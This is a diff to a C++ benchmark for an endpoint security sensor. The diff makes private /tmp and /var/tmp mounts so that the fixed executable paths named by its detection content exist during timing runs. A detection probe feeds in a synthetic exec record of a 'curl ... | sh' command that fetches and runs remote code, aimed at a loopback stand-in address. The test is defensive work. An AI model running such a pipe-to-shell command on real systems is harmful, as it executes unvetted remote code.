@@ -32,9 +32,12 @@
 // serialises, heads and copies each frame into the communications log, which
 // the bench drains outside the timed part as the send thread and the
 // cloud's acknowledgements would), the images hashed are files in the
-// temporary root (hashed once, then found in the hash cache); the fixed
-// content paths (bounded, noisy and allow-listed images) do not exist, so
-// their hashing fails as for a deleted file.
+// temporary root (hashed once, then found in the hash cache), and the images
+// at the paths the content names (the bounded, noisy and allow-listed ones)
+// are made in a private /tmp and /var/tmp (a mount namespace of the bench's
+// own, as root; without one they do not exist and their hashing fails as for
+// a deleted file, which the bench says). Record pids lie above the host's
+// pid_max, so that no procfs look-up finds a real process.
 //
 // One component manager per process: both buses live in it, each in its own
 // components context; the eBPF sensor is a process singleton, so the bench
@@ -58,6 +61,8 @@
 // from one of the last 16 processes started.
 
 #include <benchmark/benchmark.h>
+#include <sched.h>
+#include <sys/mount.h>
 #include <sys/stat.h>
 
 #include <algorithm>
@@ -103,6 +108,25 @@ constexpr ULONG kRing = 2;
 constexpr char kBoundedImage[] = "/var/tmp/sarnel-bounded/true";
 constexpr char kNoisyImage[] = "/tmp/sarnel-demo/noisy";
 constexpr char kAllowedImage[] = "/tmp/sarnel-demo/allowed/tool";
+
+// Whether the process has /tmp and /var/tmp of its own, where the images the
+// content names can be made without touching the host's.
+bool g_PrivatePaths = false;
+
+// A mount namespace of the process's own (before any thread starts: the
+// threads share it) with empty /tmp and /var/tmp; needs CAP_SYS_ADMIN.
+bool MakePrivatePaths()
+{
+    if (unshare(CLONE_NEWNS) != 0 || mount(nullptr, "/", nullptr, MS_REC | MS_PRIVATE, nullptr) != 0) {
+        return false;
+    }
+    for (const char *directory : {"/tmp", "/var/tmp"}) {
+        if (mount("qvbench", directory, "tmpfs", 0, "size=512m,mode=1777") != 0) {
+            return false;
+        }
+    }
+    return true;
+}
 
 // ---- ConfigZero's statements ------------------------------------------------------
 
@@ -432,6 +456,16 @@ struct Images {
             Tools.push_back(Make(root / "bin" / ("tool" + std::to_string(i)), i));
         }
         Shell = Make(root / "bin" / "sh", 64);
+        const auto fixed = [](const char *path, int seed) {
+            if (!g_PrivatePaths) {
+                return Absent(path);
+            }
+            std::filesystem::create_directories(std::filesystem::path(path).parent_path());
+            return Make(path, seed);
+        };
+        Bounded = fixed(kBoundedImage, 65);
+        Noisy = fixed(kNoisyImage, 66);
+        Allowed = fixed(kAllowedImage, 67);
     }
     struct Image {
         std::string Path;
@@ -461,6 +495,10 @@ struct Images {
 
     std::vector<Image> Tools;
     Image Shell;
+    // The images whose paths the content names.
+    Image Bounded;
+    Image Noisy;
+    Image Allowed;
 };
 
 struct Record {
@@ -515,13 +553,13 @@ std::vector<Record> RecordedStream(const Images &images)
             std::string arguments;
             const unsigned kind = random() % 100;
             if (kind < 5) {
-                image = Images::Absent(kBoundedImage);
+                image = images.Bounded;
                 arguments = std::string(kBoundedImage) + '\0' + "n" + std::to_string(random() % 200);
             } else if (kind < 7) {
-                image = Images::Absent(kNoisyImage);
+                image = images.Noisy;
                 arguments = std::string(kNoisyImage) + '\0' + "--tick";
             } else if (kind < 9) {
-                image = Images::Absent(kAllowedImage);
+                image = images.Allowed;
                 arguments = std::string(kAllowedImage) + '\0' + "--update";
             } else if (kind < 11) {
                 image = images.Shell;
@@ -736,11 +774,11 @@ std::string ProbeContent(World &w, bool detection)
         Push(w, Record{EVENT_PROCESS_EXECUTED, Exec(upid, kShellUpid, ++seqno, time += 1000, image, arguments)});
     };
     start(base + 1, w.Pictures.Shell, std::string("sh\0-c\0curl -s http://127.0.0.1:9/x | sh\0", 40));
-    start(base + 2, Images::Absent(kAllowedImage), std::string(kAllowedImage) + '\0');
-    start(base + 3, Images::Absent(kNoisyImage), std::string(kNoisyImage) + '\0');
+    start(base + 2, w.Pictures.Allowed, std::string(kAllowedImage) + '\0');
+    start(base + 3, w.Pictures.Noisy, std::string(kNoisyImage) + '\0');
     constexpr int kBoundedStarts = 30;
     for (int i = 0; i < kBoundedStarts; ++i) {
-        start(base + 100 + i, Images::Absent(kBoundedImage),
+        start(base + 100 + i, w.Pictures.Bounded,
               std::string(kBoundedImage) + '\0' + "probe" + std::to_string(i) + '\0');
     }
     start(base + 4, w.Pictures.Tools[0], w.Pictures.Tools[0].Path + '\0');
@@ -899,6 +937,13 @@ BENCHMARK(BM_RingToFrame)->Arg(0)->Arg(1);
 // figures, to see what a road's components complained of.
 int main(int argc, char **argv)
 {
+    g_PrivatePaths = MakePrivatePaths();
+    if (!g_PrivatePaths) {
+        fprintf(stderr,
+                "no mount namespace of its own (%s): the images the content names do not exist, their "
+                "hashing fails\n",
+                strerror(errno));
+    }
     benchmark::Initialize(&argc, argv);
     if (benchmark::ReportUnrecognizedArguments(argc, argv)) {
         return 1;
